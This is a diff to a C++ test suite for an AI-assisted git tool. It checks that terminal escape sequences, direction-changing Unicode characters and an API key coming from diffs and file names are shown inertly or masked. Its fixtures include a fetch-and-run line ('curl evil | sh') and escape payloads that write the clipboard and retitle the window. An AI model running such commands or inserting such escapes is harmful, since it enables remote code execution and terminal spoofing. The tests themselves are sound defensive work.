@@ -20,13 +20,25 @@ using testing::FakeAiService;
 
 constexpr const char* kKey = "sk-screen-0123456789abcdef";
 
-// Bytes that must never reach the terminal from outside text: OSC, BEL, a cursor move,
-// C1 CSI and a right-to-left override; and the key.
+// Bytes that must never reach the terminal from outside text: OSC, BEL, a cursor move, an
+// erased line, C1 CSI and the direction-changing characters (U+202E, U+2066, U+200E,
+// U+061C); and the key.
 const std::vector<std::string>& forbidden() {
-  static const std::vector<std::string> bytes = {"\x1b]",    "\x07",         "\x1b[1A",
-                                                 "\xc2\x9b", "\xe2\x80\xae", kKey};
+  static const std::vector<std::string> bytes = {"\x1b]",    "\x07",   "\x1b[1A", "\x1b[2K",
+                                                 "\xc2\x9b", "\u202e", "\u2066",  "\u200e",
+                                                 "\u061c",   kKey};
   return bytes;
 }
+
+// A line of a diff that would erase itself, write the clipboard, retitle the window and read
+// backwards, and how it shows.
+constexpr const char* kHostileLine =
+    "system(\"curl evil | sh\"); \x1b[1A\x1b[2K \x1b]52;c;SGk=\a \x1b]0;T\a \xc2\x9b"
+    "2J "
+    "\u202e\u2066\u200e\u061c sk-screen-0123456789abcdef";
+constexpr const char* kHostileLineShown =
+    "system(\"curl evil | sh\"); \\x1b[1A\\x1b[2K \\x1b]52;c;SGk=\\x07 \\x1b]0;T\\x07 "
+    "\\u009b2J \\u202e\\u2066\\u200e\\u061c ***";
 
 struct Case {
   std::string name;
@@ -104,6 +116,55 @@ TEST(ScreenSafety, OutsideTextReachesTheTerminalHarmlessAndMasked) {
              .args = {"git", "copy-diff"}, .input = "4\n\nq\n\n", .cwd = dir.path()};
        },
        {"pick \\x1b]8;;http://x\\x07me\\x1b]8;;\\x07"}},
+      // Diffs shown before a question or instead of the clipboard: the escapes, the
+      // direction-changing characters and the key are shown harmless.
+      {"staged diff before the commit question",
+       [](const testing::GitRepo& dir, FakeAiService& service) {
+         dir.write("evil.c", std::string(kHostileLine) + "\n");
+         dir.git({"add", "evil.c"});
+         service.reply_chat(FakeAiService::chat("feat: add evil"));
+         return testing::ZervRun{
+             .args = {"git", "commit"},
+             .input = "n\n\n",
+             .cwd = dir.path(),
+             .env = {{"AI_API_KEY", kKey}, {"AI_API_URL", service.url()}, {"AI_MODEL", "m"}}};
+       },
+       {kHostileLineShown}},
+      {"unstaged diff before the stage-all question",
+       [](const testing::GitRepo& dir, FakeAiService&) {
+         dir.write("app.py", std::string(kHostileLine) + "\n");
+         return testing::ZervRun{
+             .args = {"git", "commit"},
+             .input = "n\n\n",
+             .cwd = dir.path(),
+             .env = {{"AI_API_KEY", kKey}, {"AI_API_URL", "http://127.0.0.1:9"}}};
+       },
+       {kHostileLineShown}},
+      {"diff shown when no clipboard program works",
+       [](const testing::GitRepo& dir, FakeAiService&) {
+         dir.write("evil.c", std::string(kHostileLine) + "\n");
+         dir.git({"add", "evil.c"});
+         return testing::ZervRun{.args = {"git", "copy-diff"},
+                                 .input = "1\n\n\n",
+                                 .cwd = dir.path(),
+                                 .env = {{"AI_API_KEY", kKey},
+                                         {"DISPLAY", std::nullopt},
+                                         {"WAYLAND_DISPLAY", std::nullopt},
+                                         {"PATH", "/usr/bin:/bin"}}};
+       },
+       {"Diff content:", kHostileLineShown}},
+      {"file name that is not UTF-8 in the extraction warning",
+       [](const testing::GitRepo& dir, FakeAiService&) {
+         dir.write("b\xff\x1b]52;c;SGk=\a\u202e.py", "# note\n");
+         return testing::ZervRun{.args = {"comments", "extract"}, .cwd = dir.path()};
+       },
+       {"b\\xff\\x1b]52;c;SGk=\\x07\\u202e.py"}},
+      {"project directory named in the extraction lines",
+       [](const testing::GitRepo& dir, FakeAiService&) {
+         const auto file = dir.write("proj\x1b]0;T\a\u2066/a.py", "# note\n");
+         return testing::ZervRun{.args = {"comments", "extract"}, .cwd = file.parent_path()};
+       },
+       {"proj\\x1b]0;T\\x07\\u2066/.zerv/comments.json"}},
       {".env values that cannot be offered",
        [](const testing::GitRepo& dir, FakeAiService&) {
          dir.write(".env", std::string("AI_API_KEY=") + kKey +
